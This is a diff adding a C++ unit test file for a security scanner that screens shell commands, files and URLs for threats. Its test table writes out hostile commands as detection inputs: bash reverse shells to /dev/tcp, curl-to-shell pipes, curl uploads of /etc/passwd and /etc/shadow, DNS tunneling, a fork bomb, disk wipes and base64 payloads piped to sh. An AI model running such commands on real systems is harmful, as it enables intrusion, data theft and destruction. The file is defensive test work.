@@ -1,0 +1,277 @@
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include <filesystem>
+#include <memory>
+#include <stdexcept>
+#include <string>
+#include <vector>
+
+#include "common/crypto.hpp"
+#include "common/json_text.hpp"
+#include "common/log.hpp"
+#include "gate_probe/scanner.hpp"
+#include "kin_recall/threat_db.hpp"
+#include "support/test_support.hpp"
+
+namespace oxlan::gate_probe {
+namespace {
+
+namespace fs = std::filesystem;
+using oxlan::testing::TempDir;
+using Findings = std::vector<std::string>;
+using Words = std::vector<std::string>;
+
+// A memory that answers from fixed rules and records what it was asked.
+class FakeMemory : public SignatureMemory {
+ public:
+  std::string known_hash;
+  std::string hash_label = "known-hash";
+  std::string needle;  // content containing it answers content_label
+  std::string content_label = "known-content";
+  bool throw_on_hash = false;
+  bool throw_on_content = false;
+  bool content_offered = true;
+  std::vector<std::string> hash_queries;
+  std::vector<std::string> content_queries;
+
+  std::optional<std::string> check_hash(std::string_view sha256) override {
+    hash_queries.emplace_back(sha256);
+    if (throw_on_hash) throw std::runtime_error("store unavailable");
+    if (!known_hash.empty() && sha256 == known_hash) return hash_label;
+    return std::nullopt;
+  }
+  bool offers_content_lookup() const override { return content_offered; }
+  std::optional<std::string> check_content(std::string_view text) override {
+    content_queries.emplace_back(text);
+    if (throw_on_content) throw std::runtime_error("lookup failed");
+    if (!needle.empty() && text.find(needle) != std::string_view::npos) return content_label;
+    return std::nullopt;
+  }
+};
+
+TEST(CommandScreenTest, DangerousCommandTable) {
+  struct Case {
+    Words words;
+    Findings findings;
+  };
+  const std::string reverse = "Bash TCP connection (reverse shell)";
+  const std::string pipe = "Pipe from internet to shell";
+  const Case cases[] = {
+      {{}, {}},
+      {{"RM", "-RF", "/"}, {"Recursive delete from root"}},
+      {{"rm", "-rf", "/tmp/x"}, {"Recursive delete from root"}},
+      {{"rm", "-rf", "./build"}, {}},
+      {{"rm -rf /"}, {"Recursive delete from root"}},
+      {{"echo", "rm -rf /"}, {"Recursive delete from root"}},
+      {{"chmod", "-R", "777", "/"}, {}},
+      {{"chmod", "777", "/etc"}, {"World-writable root"}},
+      {{"sync", "-l"}, {"Netcat listener (reverse shell)"}},
+      {{"bash", "-i", ">&", "/dev/tcp/HOST/4444", "0>&1"}, {reverse, "Bash reverse shell"}},
+      {{"sh", ">", "/dev/tcp/HOST/4444", "0>&1"}, {reverse, "Reverse shell via /dev/tcp"}},
+      {{"curl", "x", "|", "sh", ";", "wget", "y", "|", "bash"}, {pipe, pipe}},
+      {{"./xmrig"}, {"Cryptocurrency mining activity", "Known mining tool"}},
+      {{"dig", "abcdefghijklmnopqrst.example.com"}, {"DNS tunneling via dig"}},
+      {{"dig", "abcdefghijklmnopqrs.example.com"}, {}},
+      {{"nslookup", "QUJDREVGR0hJSktMTU5PUFFS.evil.example"}, {"DNS tunneling (encoded subdomain)"}},
+      {{"curl", "-X", "POST", "-d", "@body.json", "https://x"}, {"POST with local file data (exfiltration)"}},
+      {{"curl", "-X", "POST", "-d", "@/etc/passwd", "https://x"},
+       {"Data exfiltration from /etc/", "POST with local file data (exfiltration)"}},
+      {{"curl", "--upload-file", "/etc/shadow", "https://x"}, {"File upload from /etc/ (exfiltration)"}},
+      {{"python3", "-c", "import socket"}, {"Python socket (possible reverse shell)"}},
+      {{"python3", "-c", "print(1)\nimport socket"}, {}},  // "." never crosses a line feed
+      {{":(){ :|:& };:"}, {"Fork bomb"}},
+      {{"dd", "if=/dev/zero", "of=/dev/sda"}, {"Direct disk write"}},
+      {{"mkfs.ext4", "/dev/sdb"}, {"Filesystem format"}},
+      {{"echo", "aGk=", "|", "base64", "-d", "|", "sh"},
+       {"Base64-decoded command piped to shell", "Obfuscated payload execution"}},
+      {{"wget", "http://x/miner"}, {"Cryptocurrency miner download"}},
+      {{"python3", "-c", "print('hello')"}, {}},
+  };
+  auto scanner = InputScanner::without_memory();
+  for (const auto& c : cases) {
+    const ScanResult result = scanner.scan_command(c.words);
+    EXPECT_EQ(result.threats, c.findings) << ::testing::PrintToString(c.words);
+    EXPECT_EQ(result.threat_level, c.findings.empty() ? ThreatLevel::kClean : ThreatLevel::kMalicious);
+    EXPECT_EQ(result.file_type, "command");
+    EXPECT_EQ(result.scan_time_ms, 0.0);
+  }
+  EXPECT_EQ(InputScanner::dangerous_patterns().size(), 22u);
+}
+
+TEST(CommandScreenTest, CountersCountScreeningsNotFindings) {
+  auto scanner = InputScanner::without_memory();
+  EXPECT_EQ(common::dumps(scanner.get_stats()), R"({"total_scans": 0, "total_blocked": 0, "block_rate": 0.0})");
+  scanner.scan_command({"bash", "-i", ">&", "/dev/tcp/h/1", "0>&1"});
+  EXPECT_EQ(common::dumps(scanner.get_stats()), R"({"total_scans": 1, "total_blocked": 1, "block_rate": 100.0})");
+  scanner.scan_command({});
+  scanner.scan_command({"ls"});
+  EXPECT_EQ(common::dumps(scanner.get_stats()),
+            R"({"total_scans": 3, "total_blocked": 1, "block_rate": 33.33333333333333})");
+}
+
+TEST(CommandScreenTest, MemoryFindingComesLastAndItsFailuresAreIgnored) {
+  auto memory = std::make_shared<FakeMemory>();
+  memory->needle = "harmless-looking";
+  InputScanner scanner(memory);
+  ScanResult result = scanner.scan_command({"Run", "HARMLESS-looking", "tool"});
+  EXPECT_EQ(result.threats, Findings{"Known threat pattern: known-content"});
+  EXPECT_EQ(result.threat_level, ThreatLevel::kMalicious);
+  EXPECT_EQ(memory->content_queries.back(), "run harmless-looking tool") << "the memory gets the lower-cased text";
+
+  result = scanner.scan_command({"nc", "-l", "harmless-looking"});
+  EXPECT_EQ(result.threats, (Findings{"Netcat listener (reverse shell)", "Known threat pattern: known-content"}));
+
+  memory->throw_on_content = true;
+  result = scanner.scan_command({"nc", "-l", "harmless-looking"});
+  EXPECT_EQ(result.threats, Findings{"Netcat listener (reverse shell)"});
+  EXPECT_TRUE(scanner.scan_command({"ls"}).is_safe());
+
+  memory->throw_on_content = false;
+  memory->content_offered = false;
+  EXPECT_TRUE(scanner.scan_command({"harmless-looking"}).is_safe());
+}
+
+TEST(CommandScreenTest, HugeHostileCommandsAreScreened) {
+  auto scanner = InputScanner::without_memory();
+  const std::size_t size = 10 * 1024 * 1024;
+  const std::vector<std::string> fillers = {"curl ", "python -c ", "dd if=", "login. ", ":(){ |", "> /dev/tcp/"};
+  for (const auto& filler : fillers) {
+    std::string text;
+    text.reserve(size + filler.size());
+    while (text.size() < size) text += filler;
+    const ScanResult result = scanner.scan_command({text});
+    EXPECT_EQ(result.file_type, "command") << filler;
+  }
+  std::string chained;
+  while (chained.size() < size) chained += "curl x\n";
+  chained += "| sh";
+  EXPECT_TRUE(scanner.scan_command({chained}).is_safe()) << "the pipe stands on a later line than every curl";
+  chained += " curl y | sh";
+  EXPECT_EQ(scanner.scan_command({chained}).threats, Findings{"Pipe from internet to shell"});
+}
+
+class FileScreenTest : public ::testing::Test {
+ protected:
+  TempDir dir_;
+  std::shared_ptr<FakeMemory> memory_ = std::make_shared<FakeMemory>();
+  InputScanner scanner_{memory_};
+};
+
+TEST_F(FileScreenTest, MissingFileIsBlockedCountedAndLogged) {
+  const common::LogCapture logs;
+  const fs::path missing = dir_ / "nope.bin";
+  const ScanOutcome outcome = scanner_.scan_file(missing.string());
+  ASSERT_TRUE(outcome.ok());
+  EXPECT_EQ(outcome->threat_level, ThreatLevel::kBlocked);
+  EXPECT_TRUE(memory_->hash_queries.empty()) << "no digest, no digest look-up";
+  EXPECT_EQ(scanner_.total_blocked(), 1);
+  EXPECT_TRUE(logs.contains("BLOCKED file: " + missing.string() + " (BLOCKED)"));
+}
+
+TEST_F(FileScreenTest, KnownDigestAndContentAreAppendedAfterTheScreenFindings) {
+  const std::string content = "hello #!/bin/sh and a harmless-looking payload";
+  const fs::path file = dir_.write("notes.txt", content);
+  memory_->known_hash = common::sha256_hex(content);
+  memory_->needle = "harmless-looking";
+  const ScanOutcome outcome = scanner_.scan_file(file.string());
+  ASSERT_TRUE(outcome.ok());
+  EXPECT_EQ(outcome->threats, (Findings{"Embedded shebang in non-script file", "Known threat in threat DB: known-hash",
+                                        "Known threat pattern in file: known-content"}));
+  EXPECT_EQ(outcome->threat_level, ThreatLevel::kMalicious);
+}
+
+TEST_F(FileScreenTest, MemoryNeverLowersARefusal) {
+  memory_->needle = "harmless-looking";
+  const fs::path blocked = dir_.write("tool.exe", "harmless-looking");
+  ScanOutcome outcome = scanner_.scan_file(blocked.string());
+  ASSERT_TRUE(outcome.ok());
+  EXPECT_EQ(outcome->threats, (Findings{"Blocked extension: .exe", "Known threat pattern in file: known-content"}));
+  EXPECT_EQ(outcome->threat_level, ThreatLevel::kBlocked);
+
+  // Over the size limit: refused unread by the screen, but its first MiB is still looked up.
+  const fs::path large = dir_.write("large.dat", "xx harmless-looking");
+  fs::resize_file(large, FileScanner::MAX_SCAN_SIZE + 1);
+  outcome = scanner_.scan_file(large.string());
+  ASSERT_TRUE(outcome.ok());
+  EXPECT_EQ(outcome->threats, (Findings{"File too large: 100.0MB", "Known threat pattern in file: known-content"}));
+  EXPECT_EQ(outcome->threat_level, ThreatLevel::kBlocked);
+}
+
+TEST_F(FileScreenTest, ContentLookupSeesOnlyTheFirstMebibyteWithBadBytesDropped) {
+  memory_->needle = "needle";
+  const fs::path early = dir_.write("early.txt",
+                                    "nee\xff"
+                                    "dle");
+  ScanOutcome outcome = scanner_.scan_file(early.string());
+  ASSERT_TRUE(outcome.ok());
+  EXPECT_EQ(outcome->threats, Findings{"Known threat pattern in file: known-content"});
+
+  const fs::path late = dir_.write("late.txt", std::string(FileScanner::CONTENT_LOOKUP_SIZE - 3, 'x') + "needle");
+  outcome = scanner_.scan_file(late.string());
+  ASSERT_TRUE(outcome.ok());
+  EXPECT_TRUE(outcome->is_safe());
+  EXPECT_EQ(memory_->content_queries.back().size(), FileScanner::CONTENT_LOOKUP_SIZE);
+}
+
+TEST_F(FileScreenTest, SuspiciousFileCountsAsBlocked) {
+  const common::LogCapture logs;
+  std::string every_byte;
+  for (int value = 0; value < 256; ++value) every_byte += static_cast<char>(value);
+  const fs::path file = dir_.write("blob.dat", every_byte);
+  ASSERT_TRUE(scanner_.scan_file(file.string()).ok());
+  EXPECT_EQ(scanner_.total_blocked(), 1);
+  EXPECT_TRUE(logs.contains("BLOCKED file: " + file.string() + " (SUSPICIOUS)"));
+}
+
+TEST_F(FileScreenTest, ErrorsReachTheCallerAfterCounting) {
+  fs::create_directory(dir_ / "folder");
+  EXPECT_FALSE(scanner_.scan_file((dir_ / "folder").string()).ok());
+
+  memory_->throw_on_hash = true;
+  EXPECT_FALSE(scanner_.scan_file(dir_.write("a.txt", "a").string()).ok());
+  EXPECT_EQ(scanner_.total_scans(), 2);
+  EXPECT_EQ(scanner_.total_blocked(), 0);
+}
+
+TEST_F(FileScreenTest, FifoIsRefusedAndNotReadForTheLookup) {
+  const fs::path fifo = dir_ / "pipe";
+  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
+  const ScanOutcome outcome = scanner_.scan_file(fifo.string());
+  ASSERT_TRUE(outcome.ok());
+  EXPECT_EQ(outcome->threats, Findings{"Not a regular file: " + fifo.string()});
+  EXPECT_TRUE(memory_->content_queries.empty());
+}
+
+TEST(UrlScreenTest, OnlyUnsafeUrlsCountAndLog) {
+  const common::LogCapture logs;
+  auto scanner = InputScanner::without_memory();
+  EXPECT_TRUE(scanner.scan_url("https://example.com").is_safe());
+  EXPECT_EQ(scanner.total_blocked(), 0);
+  EXPECT_FALSE(logs.contains("FLAGGED"));
+  EXPECT_EQ(scanner.scan_url("http://example.com").threat_level, ThreatLevel::kSuspicious);
+  EXPECT_EQ(scanner.total_blocked(), 1);
+  EXPECT_TRUE(logs.contains("FLAGGED url: http://example.com (SUSPICIOUS)"));
+  EXPECT_EQ(scanner.total_scans(), 2);
+}
+
+TEST(DefaultMemoryTest, ScannerUsesTheUsersSignatureStore) {
+  {
+    // A signature added to the user's store is found by a scanner made afterwards.
+    kin_recall::ThreatPatternDatabase store;
+    kin_recall::ThreatSignature signature;
+    signature.threat_hash = "feedface";
+    signature.pattern = "launch --the payload";
+    signature.threat_label = "Test pattern";
+    signature.source_node = "test";
+    store.add_signature(signature);
+  }
+  InputScanner scanner;
+  ASSERT_NE(scanner.memory(), nullptr);
+  ASSERT_NE(scanner.threat_db(), nullptr);
+  const ScanResult result = scanner.scan_command({"LAUNCH", "--the", "payload"});
+  EXPECT_EQ(result.threats, Findings{"Known threat pattern: Test pattern"});
+}
+
+}  // namespace
+}  // namespace oxlan::gate_probe
